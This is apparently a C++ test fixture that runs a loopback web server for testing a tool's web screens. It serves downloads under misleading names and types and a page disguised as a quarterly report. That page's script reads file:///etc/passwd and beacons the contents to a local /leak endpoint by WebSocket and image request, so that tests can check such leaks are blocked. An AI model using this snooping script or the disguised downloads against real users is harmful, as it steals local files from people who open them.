#pragma once
// A small web site on 127.0.0.1 for the tools' web screens: the portal's application-status
// page, a file offered as a download, a PDF document and a web page each offered as a PDF
// download under another name, and a page that tries to open local files. Whatever reaches
// /leak (a page sending something out) is kept for the test to see; everything else is 404. It
// serves from a thread of its own from construction until destruction.

#include <httplib.h>

#include <atomic>
#include <chrono>
#include <mutex>
#include <string>
#include <thread>
#include <vector>

namespace velmora::uitest {

class LoopbackSite {
public:
    LoopbackSite() {
        server_.Get("/services/arnstatus", [](const httplib::Request&, httplib::Response& res) {
            res.set_content("<html><head><title>Application status</title></head><body "
                            "style='font:20px sans-serif;padding:20px'><h1>Track application "
                            "status</h1><p>Enter your ARN.</p></body></html>",
                            "text/html");
        });
        server_.Get("/files/ledger.bin", [](const httplib::Request&, httplib::Response& res) {
            res.set_header("Content-Disposition", "attachment; filename=\"ledger.bin\"");
            res.set_content(std::string(2048, 'x'), "application/octet-stream");
        });
        server_.Get("/files/form.pdf", [](const httplib::Request&, httplib::Response& res) {
            res.set_header("Content-Disposition", "attachment; filename=\"form.html\"");
            res.set_content(kPdf, "application/pdf");
        });
        // A real document served as a portal often serves it: any binary, named as a PDF.
        server_.Get("/files/statement", [](const httplib::Request&, httplib::Response& res) {
            res.set_header("Content-Disposition", "attachment; filename=\"evil.pdf\"");
            res.set_content(kPdf, "application/octet-stream");
        });
        // A page dressed as a PDF document: saved and opened as a local file, it would read
        // the user's files and send them out.
        server_.Get("/files/report.pdf", [this](const httplib::Request&, httplib::Response& res) {
            res.set_header("Content-Disposition", "attachment; filename=\"report.html\"");
            res.set_content(snoopingPage(), "application/pdf");
        });
        server_.Get("/pages/snoop", [this](const httplib::Request&, httplib::Response& res) {
            res.set_content(snoopingPage(), "text/html");
        });
        // A slow portal: its pages answer after three seconds.
        server_.Get(R"(/slow/.*)", [](const httplib::Request&, httplib::Response& res) {
            std::this_thread::sleep_for(std::chrono::seconds(3));
            res.set_content("<html><body>Late</body></html>", "text/html");
        });
        server_.Get("/leak", [this](const httplib::Request& req, httplib::Response& res) {
            const std::lock_guard lock(mutex_);
            leaks_.push_back(req.get_param_value("data"));
            res.status = 204;
        });
        server_.set_logger(
            [this](const httplib::Request&, const httplib::Response&) { ++answered_; });
        port_ = server_.bind_to_any_port("127.0.0.1");
        thread_ = std::thread([this] { server_.listen_after_bind(); });
    }
    ~LoopbackSite() {
        server_.stop();
        thread_.join();
    }
    LoopbackSite(const LoopbackSite&) = delete;
    LoopbackSite& operator=(const LoopbackSite&) = delete;

    std::string base() const { return "http://127.0.0.1:" + std::to_string(port_); }
    // How many requests the site has answered so far.
    int answered() const { return answered_; }

    // What pages sent to /leak, in order of arrival.
    std::vector<std::string> leaks() const {
        const std::lock_guard lock(mutex_);
        return leaks_;
    }

private:
    // A one-page document.
    static constexpr const char* kPdf =
        "%PDF-1.4\n1 0 obj <</Type /Catalog /Pages 2 0 R>> endobj\n"
        "2 0 obj <</Type /Pages /Kids [3 0 R] /Count 1>> endobj\n"
        "3 0 obj <</Type /Page /Parent 2 0 R /MediaBox [0 0 300 200] /Contents 4 0 R "
        "/Resources <</Font <</F1 5 0 R>>>>>> endobj\n"
        "4 0 obj <</Length 42>> stream\nBT /F1 24 Tf 40 100 Td (Form ENR-01) Tj ET\n"
        "endstream endobj\n"
        "5 0 obj <</Type /Font /Subtype /Type1 /BaseFont /Helvetica>> endobj\n"
        "xref\n0 6\n0000000000 65535 f \n0000000009 00000 n \n0000000056 00000 n \n"
        "0000000111 00000 n \n0000000231 00000 n \n0000000321 00000 n \n"
        "trailer <</Size 6 /Root 1 0 R>>\nstartxref\n389\n%%EOF\n";

    // Reads /etc/passwd by XMLHttpRequest and fetch, goes to file:///, and sends what it got
    // to /leak by WebSocket and by image; "ran" says the script ran at all.
    std::string snoopingPage() const {
        const std::string leak = "127.0.0.1:" + std::to_string(port_) + "/leak?data=";
        return "<html><body><h1>Quarterly report</h1><script>\n"
               "function out(what) {\n"
               "  const data = encodeURIComponent(what.slice(0, 200));\n"
               "  try { new WebSocket('ws://" +
               leak + "' + data); } catch (e) {}\n  new Image().src = 'http://" + leak +
               "' + data;\n"
               "}\n"
               "out('ran');\n"
               "try { const x = new XMLHttpRequest(); x.open('GET', 'file:///etc/passwd', false);\n"
               "      x.send(); out('xhr ' + x.responseText); } catch (e) {}\n"
               "fetch('file:///etc/passwd').then(r => r.text()).then(t => out('fetch ' + t))\n"
               "  .catch(() => {});\n"
               "setTimeout(() => { location.href = 'file:///etc/'; }, 300);\n"
               "</script></body></html>";
    }

    httplib::Server server_;
    int port_ = 0;
    std::atomic<int> answered_ = 0;
    std::thread thread_;
    mutable std::mutex mutex_;
    std::vector<std::string> leaks_;
};

} // namespace velmora::uitest
